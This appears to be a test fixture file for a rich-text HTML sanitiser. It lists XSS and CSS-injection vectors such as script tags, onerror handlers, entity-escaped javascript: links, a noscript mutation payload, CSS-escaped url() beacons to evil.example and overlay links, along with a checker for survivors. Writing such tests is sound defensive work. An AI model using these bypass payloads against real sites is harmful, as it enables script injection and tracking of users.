/** Attack vectors for the rich-text sanitiser, shared by the unit test and the browser test. */
import type { DisplayNode } from './richText'

/** The outside host that no vector may reach; `ads.example` is an outside link the text may show. */
export const OUTSIDE_HOST = 'evil.example'

/**
 * Each row is a test name and the HTML handed to the sanitiser. Escapes work on two levels: a
 * doubled backslash in these literals is a single one in the HTML, so `u\\72l(` arrives as
 * `u\72l(`, while entities such as `&#x09;` are left for the HTML parser to decode. Rows that link
 * to ads.example may keep the link itself; what has to go is the style or class that would lay it
 * over the page.
 */
export const attackVectors: [name: string, html: string][] = [
  ['script element', '<p>a</p><script>window.__pwned = 1</script>'],
  ['event handler on a picture', '<img src="x.png" onerror="window.__pwned = 1">'],
  ['javascript: link', '<a href="javascript:window.__pwned=1">go</a>'],
  ['javascript: with entity escapes', '<a href="jav&#x09;ascript:window.__pwned=1">go</a>'],
  ['javascript: after spaces and a newline', '<a href=" &#10;java&#13;script:window.__pwned=1">go</a>'],
  ['data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['form', '<form action="https://evil.example/"><input name="p"><button>go</button></form>'],
  ['svg with script', '<svg><script>window.__pwned=1</script><circle r="5"/></svg>'],
  ['svg onload', '<svg onload="window.__pwned=1"></svg>'],
  ['style element', '<style>body{display:none}</style><p>x</p>'],
  ['style attribute with url()', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['protocol-relative picture', '<img src="//evil.example/t.gif">'],
  ['picture written /\\host', '<img src="/\\evil.example/t1.gif">'],
  ['picture written \\\\host', '<img src="\\\\evil.example/t2.gif">'],
  ['link written /\\host', '<a href="/\\evil.example/go1">x</a>'],
  ['link written \\\\host', '<a href="\\\\evil.example/go2">x</a>'],
  ['mixed-case script and handler', '<ScRiPt>window.__pwned=1</sCrIpT><IMG SRC=x OnErRoR="window.__pwned=1">'],
  ['entity-encoded javascript:', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>'],
  ['style with expression()', '<p style="width: expression(window.__pwned=1)">x</p>'],
  ['body onload', '<body onload="window.__pwned=1"><p>x</p></body>'],
  ['link and base', '<link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">'],
  [
    'overlay link over the whole page',
    '<p>说明</p><a href="https://ads.example/" style="position:fixed; inset:0; z-index:9999; display:block; background:#fff">立即申请</a>',
  ],
  ['a class of the app over the page', '<a href="https://ads.example/" class="van-overlay rich-text">x</a>'],
  ['url() written with CSS escapes', '<p style="background:u\\72l(https://evil.example/e1.png)">x</p>'],
  ['url() with an escaped first letter', '<div style="background-image:\\75rl(https://evil.example/e2.png); height:20px">x</div>'],
  ['image-set() in a background', `<div style="background-image:image-set('https://evil.example/e3.png' 1x); height:20px">x</div>`],
  ['image-set() in a border', `<div style="border:10px solid; border-image:image-set('https://evil.example/e4.png' 1x) 30">x</div>`],
  ['list marker picture', '<ul style="list-style:url(https://evil.example/e5.png)"><li>x</li></ul>'],
  ['escaped position and transform', '<div style="po\\73ition:absolute; top:0; transform:translateY(-200px)">x</div>'],
  ['negative margin pulling a link up', '<a href="https://ads.example/" style="display:block; margin-top:-300px; margin:-2em 0">x</a>'],
]

/** Inline styles as written, and what is kept of them. */
export const styleCases: [name: string, style: string, kept: string][] = [
  ['the overlay', 'position:fixed; inset:0; z-index:9999', ''],
  ['other positions and offsets', 'position:absolute; top:0; left:0; right:0; bottom:0', ''],
  ['sticky', 'position:sticky; top:0', ''],
  ['relative with an offset keeps the position only', 'position:relative; top:-40px', 'position: relative;'],
  ['escaped property name', 'po\\73ition:fixed', ''],
  ['transform and translate', 'transform:translate(0,-100px); translate:0 -100px', ''],
  ['negative margins', 'margin:-10px 0; margin-top: -.5em; margin-left:0', 'margin-left: 0;'],
  ['url() escaped in the middle', 'background:u\\72l(https://evil.example/a.png)', ''],
  ['url() escaped at the start', 'background-image:\\75rl(https://evil.example/a.png)', ''],
  ['url() in a comment-split name', 'background:u/**/rl(https://evil.example/a.png)', ''],
  ['image-set()', `background:image-set('https://evil.example/a.png' 1x)`, ''],
  ['-webkit-image-set()', `background:-webkit-image-set(url(https://evil.example/a.png) 1x)`, ''],
  ['image-set() in a border image', `border-image:image-set('https://evil.example/a.png' 1x) 30`, ''],
  ['gradients and other functions', 'background:linear-gradient(red, blue); width:calc(100% + 10px)', ''],
  ['a semicolon escaped into a value', 'color:red\\;position:fixed', ''],
  ['important', 'color:red !important', ''],
  ['expression()', 'width:expression(alert(1))', ''],
  ['the paragraph rewrite', 'text-align:justify; text-justify:inter-word; word-wrap:break-word;', 'text-align: justify; text-justify: inter-word; word-wrap: break-word;'],
  ['the picture rewrite', 'max-width: 100%;', 'max-width: 100%;'],
  ['ordinary text styles', 'color:#999;font-size:12px', 'color: #999; font-size: 12px;'],
  ['colours and borders', 'COLOR: RGB(255, 0, 0); border:1px solid rgba(0,0,0,.1)', 'color: rgb(255, 0, 0); border: 1px solid rgba(0,0,0,.1);'],
  ['font names', `font-family: "微软雅黑", 'PingFang SC', sans-serif`, `font-family: "微软雅黑", 'pingfang sc', sans-serif;`],
  ['an escaped letter in an allowed property', 'col\\6fr: red', 'color: red;'],
  ['display keywords', 'display:inline-block; display:contents', 'display: inline-block;'],
]

/** What no display node may carry after sanitising. */
export const forbiddenTags = ['script', 'iframe', 'form', 'input', 'button', 'svg', 'style', 'object', 'embed', 'meta', 'noscript', 'body', 'link', 'base']

/** Everything in `nodes` that should not have survived: named so a failure says which and where. */
export function offences(nodes: DisplayNode[], base: string): string[] {
  // Shared by all levels of the recursion, so entries come out in document order. One node can add
  // several.
  const found: string[] = []
  // Checks a node's name, then its attributes, then its children.
  const walk = (list: DisplayNode[]) => {
    for (const node of list) {
      // Text nodes have neither a name nor attributes, so there is nothing to judge in them.
      if (node.type !== 'element') continue
      // Compared in lower case, which is how the conversion to display nodes writes names. A
      // forbidden element does not end the check: its attributes and children are still examined,
      // so a single failure lists everything that came through.
      if (forbiddenTags.includes(node.name)) found.push(`<${node.name}>`)
      for (const [key, value] of Object.entries(node.attrs)) {
        // Any name beginning with "on" counts as an event handler, in whatever capitals, so a new
        // handler needs no entry here. None of the attributes the sanitiser allows begins that
        // way.
        if (/^on/i.test(key) || key === 'class') found.push(`${node.name} ${key}`)
        if (key === 'src' || key === 'href') {
          // Stays null when the value cannot be parsed, which skips the protocol and host test
          // below and leaves one entry for the address instead of two.
          let url: URL | null = null
          try {
            // Resolved the way a browser would, because the written form can hide the host:
            // `/\evil.example/go1` contains no "//", yet against an https page its hostname is
            // evil.example. The base should therefore be the address the nodes were parsed for.
            url = new URL(value, base)
          } catch {
            // An unparsable address is an offence in itself, since safeUrl returns null for one
            // and the attribute is then left out.
            found.push(`${node.name} ${key} ${value} (unparsable)`)
          }
          // Two separate grounds: a protocol other than http or https, such as javascript: or
          // data:, or the one host no vector may reach. Other outside hosts pass. The entry quotes
          // the value as written, not as resolved, so it can be matched to its vector.
          if (url && (!/^https?:$/.test(url.protocol) || url.hostname === OUTSIDE_HOST)) found.push(`${node.name} ${key} ${value}`)
        }
        // Searches the whole style text instead of splitting it into declarations. A backslash
        // alone is enough, because safeStyle decodes escapes and lets none into its output. `-\d`
        // and `-\.` catch negative lengths in both spellings, such as -300px and -.5em.
        if (key === 'style' && /\\|url\(|image-set\(|expression|position:\s*(?!static|relative)|z-index|transform|translate|inset|top:|-\d|-\./i.test(value)) {
          // One entry per style however many patterns match: `position:fixed;z-index:9` matches
          // two and is reported once, with its full text.
          found.push(`${node.name} style ${value}`)
        }
      }
      // Reached for every element, including those already reported, so nothing nested inside a
      // bad wrapper is missed.
      walk(node.children)
    }
  }
  walk(nodes)
  // Empty means that nothing was found, which is what the tests expect for each vector.
  return found
}
